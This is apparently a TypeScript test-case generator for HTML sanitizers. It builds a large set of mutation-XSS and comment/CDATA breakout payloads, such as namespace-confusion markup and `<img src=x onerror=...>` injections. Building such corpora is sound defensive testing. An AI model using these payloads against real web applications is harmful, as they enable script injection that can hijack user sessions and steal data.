// Markup that means one thing to the parser that sanitizes it and another once it is written
// out and read again: raw-text elements inside svg and math (text there, elements in HTML),
// the places where the parser leaves or re-enters a foreign namespace, comments and CDATA
// sections that end somewhere else in another namespace, and a payload hidden in an attribute
// value that a second parse turns into an element.

import { type Case, caseOf } from './cases';

/** Ways into a foreign namespace (or out of it), each opened around `%`. */
const ENTRIES: readonly [string, string][] = [
  ['svg', '<svg>%</svg>'],
  ['math', '<math>%</math>'],
  ['math mtext', '<math><mtext>%</mtext></math>'],
  ['math mi', '<math><mi>%</mi></math>'],
  ['math annotation-xml as HTML', '<math><annotation-xml encoding="text/html">%</annotation-xml></math>'],
  ['math annotation-xml as SVG', '<math><annotation-xml encoding="image/svg+xml">%</annotation-xml></math>'],
  ['svg foreignObject', '<svg><foreignObject>%</foreignObject></svg>'],
  ['svg desc', '<svg><desc>%</desc></svg>'],
  ['svg title', '<svg><title>%</title></svg>'],
  ['math mtext table mglyph', '<math><mtext><table><mglyph>%</mglyph></table></mtext></math>'],
  ['math mi mglyph', '<math><mi><mglyph>%</mglyph></mi></math>'],
  ['math mtext malignmark', '<math><mtext><malignmark>%</malignmark></mtext></math>'],
  ['svg after a closed p', '<svg></p>%</svg>'],
  ['math mtext form', '<form><math><mtext></form><form><mglyph>%</mglyph></mtext></math></form>'],
  ['svg inside math', '<math><mtext><svg>%</svg></mtext></math>'],
  ['math inside svg foreignObject', '<svg><foreignObject><math><mi>%</mi></math></foreignObject></svg>'],
  ['template', '<template>%</template>'],
  ['select template', '<select><template>%</template></select>'],
  ['noscript', '<noscript>%</noscript>'],
  ['table', '<table>%</table>'],
];

/** Elements whose content is text in HTML and elements in a foreign namespace. */
const CARRIERS = ['style', 'title', 'textarea', 'xmp', 'noscript', 'noembed', 'noframes', 'iframe'];

const img = (c: string) => `<img src=x onerror=${c}>`;

export function* mutationCases(): Iterable<Case> {
  for (const [entry, around] of ENTRIES) {
    for (const carrier of CARRIERS) {
      // the end tag ends the raw text in HTML; in svg or math it is text inside an element
      yield caseOf('mxss-namespace', `${entry}, ${carrier} ending early`, (c) =>
        around.replace('%', `<${carrier}><a title="</${carrier}>${img(c)}">x</a></${carrier}>`),
      );
      // an element in foreign content whose attribute holds the end of the raw text
      yield caseOf('mxss-namespace', `${entry}, ${carrier} end in an attribute`, (c) =>
        around.replace('%', `<${carrier}><path id="</${carrier}>${img(c)}"></path></${carrier}>`),
      );
    }
    yield caseOf('mxss-namespace', `${entry}, comment ending in an attribute`, (c) =>
      around.replace('%', `<!--<a title="-->${img(c)}">-->`),
    );
    yield caseOf('mxss-namespace', `${entry}, CDATA section`, (c) =>
      around.replace('%', `<![CDATA[</${entry.split(' ')[0]}>${img(c)}]]>`),
    );
    yield caseOf('mxss-namespace', `${entry}, script`, (c) => around.replace('%', `<script>${c}</script>`));
    yield caseOf('mxss-namespace', `${entry}, image with handler`, (c) => around.replace('%', img(c)));
  }
  // shapes that nest by what the parser closes for them
  const shapes: [string, (c: string) => string][] = [
    ['svg p style breakout', (c) => `<svg><p><style><img src=x onerror=${c}></style></p></svg>`],
    ['math mtext table mglyph style', (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}>`],
    [
      'svg font-face breakout',
      (c) => `<svg><font-face><style></style><img src=x onerror=${c}></font-face></svg>`,
    ],
    [
      'math style in a nested svg title',
      (c) => `<math><mi><svg><title><style><img src=x onerror=${c}></style>`,
    ],
    ['noscript title payload', (c) => `<noscript><p title="</noscript><img src=x onerror=${c}>">`],
    ['textarea title payload', (c) => `<textarea><p title="</textarea><img src=x onerror=${c}>"></textarea>`],
    ['nested forms re-parented', (c) => `<form id="a"><form id="b"></form><img src=x onerror=${c}></form>`],
    ['table foster parenting', (c) => `<table><tr><td></td></tr><img src=x onerror=${c}></table>`],
    ['table foster with svg', (c) => `<table><svg><img src=x onerror=${c}></svg></table>`],
    ['select keeps only text', (c) => `<select><style><img src=x onerror=${c}></style></select>`],
    ['option with iframe text', (c) => `<option><iframe></option></iframe><img src=x onerror=${c}>`],
    ['is attribute that stays', (c) => `<p is="vx-x"><img src=x onerror=${c}></p>`],
    ['backtick attribute in old engines', (c) => `<img src="\`<img src=x onerror=${c}>\`">`],
    ['namespace prefix on an html element', (c) => `<svg:img src=x onerror=${c}>`],
    [
      'xmlns attribute on an html element',
      (c) => `<img xmlns="http://www.w3.org/2000/svg" src=x onerror=${c}>`,
    ],
    ['xlink on math', (c) => `<math xlink:href="javascript:${c}"><mtext>x</mtext></math>`],
    ['entity in an svg style', (c) => `<svg><style>&lt;img src=x onerror=${c}&gt;</style></svg>`],
    ['template content moved', (c) => `<template><img src=x onerror=${c}></template>`],
    [
      'slot in a declared shadow root',
      (c) => `<div><template shadowrootmode="open"><img src=x onerror=${c}><slot></slot></template>x</div>`,
    ],
    ['listing with a leading line feed', (c) => `<listing>&lt;img src=x onerror=${c}&gt;</listing>`],
    ['plaintext to the end', (c) => `<plaintext><img src=x onerror=${c}>`],
    ['frameset in body', (c) => `<p>x</p><frameset onload=${c}>`],
  ];
  for (const [name, make] of shapes) yield caseOf('mxss-namespace', name, make);
}

export function* commentCases(): Iterable<Case> {
  const img = (c: string) => `<img src=x onerror=${c}>`;
  const shapes: [string, (c: string) => string][] = [
    ['comment closed at once', (c) => `<!-->${img(c)}-->`],
    ['comment closed by a dash', (c) => `<!--->${img(c)}-->`],
    ['comment closed with a bang', (c) => `<!-- x --!>${img(c)}-->`],
    ['comment with a double dash inside', (c) => `<!-- a -- b -->${img(c)}`],
    ['comment left open', (c) => `<!-- ${img(c)}`],
    ['comment inside an attribute', (c) => `<a title="<!--"><img src=x onerror=${c}>--></a>`],
    ['conditional comment', (c) => `<!--[if IE]>${img(c)}<![endif]-->`],
    ['downlevel-revealed comment', (c) => `<![if !IE]>${img(c)}<![endif]>`],
    ['conditional comment with a script', (c) => `<!--[if gte IE 4]><script>${c}</script><![endif]-->`],
    ['CDATA in HTML', (c) => `<![CDATA[>${img(c)}]]>`],
    ['CDATA in svg', (c) => `<svg><![CDATA[</svg>${img(c)}]]></svg>`],
    ['CDATA in math', (c) => `<math><![CDATA[</math>${img(c)}]]></math>`],
    ['CDATA holding a script in svg', (c) => `<svg><script><![CDATA[${c}]]></script></svg>`],
    ['processing instruction', (c) => `<?xml-stylesheet ?>${img(c)}<? x >${img(c)}?>`],
    ['bogus comment from an end tag', (c) => `</ x ${img(c)}>${img(c)}`],
    ['bogus comment from a bang', (c) => `<! x>${img(c)}`],
    ['end tag with attributes', (c) => `</p onclick=${c}><p>x</p>`],
    ['comment in a style', (c) => `<style><!--</style>${img(c)}--></style>`],
    ['comment in a script', (c) => `<script><!--<script></script>--></script>${img(c)}`],
    ['comment in a textarea', (c) => `<textarea><!--</textarea>${img(c)}--></textarea>`],
    ['comment in a title', (c) => `<title><!--</title>${img(c)}--></title>`],
    ['comment in svg style', (c) => `<svg><style><!--</style>${img(c)}--></style></svg>`],
    ['doctype in the body', (c) => `<!DOCTYPE html>${img(c)}`],
    ['comment ending with a null', (c) => `<!--\u0000-->${img(c)}`],
    ['nested comment openers', (c) => `<!-- <!-- -->${img(c)}<!-- -->`],
  ];
  for (const [name, make] of shapes) yield caseOf('comment-cdata', name, make);
}
